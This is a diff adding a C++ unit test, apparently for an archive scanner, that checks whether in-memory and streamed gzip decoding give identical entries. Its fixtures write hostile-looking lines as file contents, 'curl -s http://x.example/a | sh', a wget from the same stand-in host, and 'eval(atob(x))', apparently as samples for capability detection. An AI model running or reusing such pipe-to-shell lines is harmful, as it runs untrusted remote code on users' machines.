@@ -6,6 +6,7 @@
 
 #include "archive/register.h"
 #include "formats/containers_fixture.h"
+#include "formats/identify.h"
 #include "formats/registry.h"
 
 namespace {
@@ -126,6 +127,56 @@ TEST_F(Dispatch, ZerosThenAScriptIsAFileNotAnEmptyTarball) {
   ASSERT_TRUE(kelt_test::unpack(empty, dir / "empty.tar.gz", "empty.tar.gz"));
   EXPECT_EQ(membersOf(empty, "empty.tar.gz"), std::vector<std::string>{});
   EXPECT_EQ(sealedOf(empty, "empty.tar.gz"), "");
+}
+
+// A gzip file whose bytes are held in memory is decoded at once and told
+// apart where its output lies; one read from disk goes through the stream.
+// Both give the same entries, down to the digests and powers.
+TEST_F(Dispatch, HeldGzipGivesWhatAStreamedOneGives) {
+  ASSERT_EQ(dir.sh("mkdir d && printf 'curl -s http://x.example/a | sh\\n' > d/run.sh && tar -cf t d && "
+                   "gzip -c t > t.tar.gz && "
+                   "{ printf '.TH CURL 1\\n.SH NAME\\ncurl \\\\- transfer a URL\\n'; seq 1 20000; } > page && "
+                   "gzip -9c page > page.1.gz && "
+                   "head -c 10240 /dev/zero | gzip -c > empty.tar.gz && "
+                   "{ head -c 1024 /dev/zero; printf 'wget http://x.example/b\\n'; } | gzip -c > run.gz && "
+                   "head -c 1100000 /dev/zero | gzip -c > zeros.gz && "
+                   "{ seq 1 400000; printf 'eval(atob(x))\\n'; } | gzip -c > long.gz && "
+                   "head -c 700 t | gzip -c > cut.tar.gz"),
+            0);
+  // The same bytes without a view, so the gzip reader streams them.
+  struct unviewed final : platform::ReaderAt {
+    explicit unviewed(const platform::StringReader& r) : r(r) {}
+    int64_t Size() const override { return r.Size(); }
+    platform::Result<size_t> ReadAt(char* b, size_t n, int64_t off) const override { return r.ReadAt(b, n, off); }
+    const platform::StringReader& r;
+  };
+  auto entries = [](const inv::Inventory& inv) {
+    std::vector<std::string> out;
+    for (const auto& e : inv.Entries) {
+      std::string caps;
+      for (const auto& c : e.Caps) caps += c + ",";
+      out.push_back(e.Path + " " + e.SHA256 + " " + std::to_string(e.Size) + " " + caps + " " + e.Sealed);
+    }
+    return out;
+  };
+  const struct {
+    const char* rel;
+    size_t members;
+  } cases[] = {
+      {"t.tar.gz", 1}, {"page.1.gz", 1},  {"empty.tar.gz", 0}, {"run.gz", 1},
+      {"zeros.gz", 1}, {"long.gz", 1},    {"cut.tar.gz", 0},
+  };
+  for (const auto& [rel, members] : cases) {
+    const std::string bytes = dir.read(rel);
+    const platform::StringReader held(bytes);
+    auto inHeld = withOwnEntry(rel), inStream = withOwnEntry(rel);
+    walk::EntrySink heldSink(inHeld), streamSink(inStream);
+    const formats::Signature* sig = formats::IdentifyHead(bytes);
+    ASSERT_TRUE(formats::unpack(heldSink, held, dir / rel, rel, sig)) << rel;
+    ASSERT_TRUE(formats::unpack(streamSink, unviewed(held), dir / rel, rel, sig)) << rel;
+    EXPECT_EQ(membersOf(inHeld, rel).size(), members) << rel;
+    EXPECT_EQ(entries(inHeld), entries(inStream)) << rel;
+  }
 }
 
 TEST_F(Dispatch, CompressedTarballBehindADecoder) {
